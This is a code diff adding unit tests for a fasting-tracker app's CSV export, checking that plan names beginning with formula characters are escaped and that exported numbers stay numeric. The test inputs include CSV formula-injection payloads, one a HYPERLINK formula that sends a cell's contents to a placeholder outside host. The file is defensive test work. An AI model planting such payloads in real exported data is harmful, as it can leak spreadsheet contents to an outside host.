@@ -72,3 +72,45 @@ test('weights carry the unit each was entered in', () => {
     '',
   ]);
 });
+
+describe('a text cell a spreadsheet would run as a formula', () => {
+  const start = new Date(2026, 2, 1, 20, 0).getTime();
+  const named = (plan: string) => ({
+    plan,
+    start,
+    end: start + 3_600_000,
+    fastingHours: 16,
+    mealHours: 8,
+    reached: false,
+    ended: 'early' as const,
+  });
+  const rest = ',2026-03-01T20:00:00+01:00,2026-03-01T21:00:00+01:00,1,false,early';
+  const row = (plan: string) => fastHistoryCsv([named(plan)]).split('\r\n')[1];
+
+  test.each([
+    [
+      '=HYPERLINK("http://x.example/?a="&A1,"Open")',
+      `"'=HYPERLINK(""http://x.example/?a=""&A1,""Open"")"`,
+    ],
+    ['+1+cmd', "'+1+cmd"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    // only the first character counts
+    ['16-8', '16-8'],
+    ['a=b', 'a=b'],
+  ])('%j is written %j', (plan, cell) => {
+    expect(row(plan)).toBe(cell + rest);
+  });
+
+  test('numbers the table writes itself stay numbers, a negative one too', () => {
+    const backwards = { ...named('16-8'), end: start - 5_400_000 };
+    expect(fastHistoryCsv([backwards]).split('\r\n')[1]).toBe(
+      '16-8,2026-03-01T20:00:00+01:00,2026-03-01T18:30:00+01:00,-1.5,false,early',
+    );
+    expect(logsCsv({}, { '2026-03-01': { '08:00:00': -250 } }, 'kg').split('\r\n')[1]).toBe(
+      '2026-03-01T08:00:00,water_day_total,-250,ml',
+    );
+  });
+});
